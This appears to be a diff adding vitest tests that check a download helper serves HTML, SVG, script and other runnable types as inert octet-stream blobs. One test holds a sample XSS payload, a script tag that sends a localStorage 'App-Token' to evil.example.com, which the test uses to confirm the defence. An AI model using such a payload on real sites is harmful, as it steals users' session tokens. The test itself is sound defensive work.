@@ -1,5 +1,5 @@
 import { afterEach, describe, expect, it, vi } from 'vitest'
-import { createBrowserTransfer, fileNameOf } from './transfer'
+import { createBrowserTransfer, fileNameOf, inertType } from './transfer'
 
 afterEach(() => {
   vi.unstubAllGlobals()
@@ -67,6 +67,34 @@ describe('browser transfers', () => {
       statusCode: 404,
       tempFilePath: 'blob:tmp',
     })
+  })
+
+  it.each([
+    ['text/html; charset=utf-8', 'application/octet-stream'],
+    ['image/svg+xml', 'application/octet-stream'],
+    ['application/xhtml+xml', 'application/octet-stream'],
+    ['text/xml', 'application/octet-stream'],
+    ['application/javascript', 'application/octet-stream'],
+    ['', 'application/octet-stream'],
+    ['application/pdf', 'application/pdf'],
+    ['IMAGE/PNG', 'image/png'],
+    ['image/jpeg', 'image/jpeg'],
+    ['video/mp4', 'video/mp4'],
+  ])('keeps a downloaded file of type %j under the type %s', (served, kept) => {
+    expect(inertType(served)).toBe(kept)
+  })
+
+  it('never gives an HTML attachment a temporary address of a type the browser would run', async () => {
+    const attack = '<script>fetch("https://evil.example.com/?t=" + localStorage.getItem("App-Token"))</script>'
+    vi.stubGlobal(
+      'fetch',
+      vi.fn(async () => new Response(attack, { headers: { 'Content-Type': 'text/html' } })),
+    )
+    const created: Blob[] = []
+    vi.spyOn(URL, 'createObjectURL').mockImplementation((blob) => (created.push(blob as Blob), 'blob:tmp'))
+    await createBrowserTransfer().downloadFile('/profile/upload/报价.html')
+    expect(created.map((blob) => blob.type)).toEqual(['application/octet-stream'])
+    expect(await created[0].text()).toBe(attack)
   })
 
   it.each([
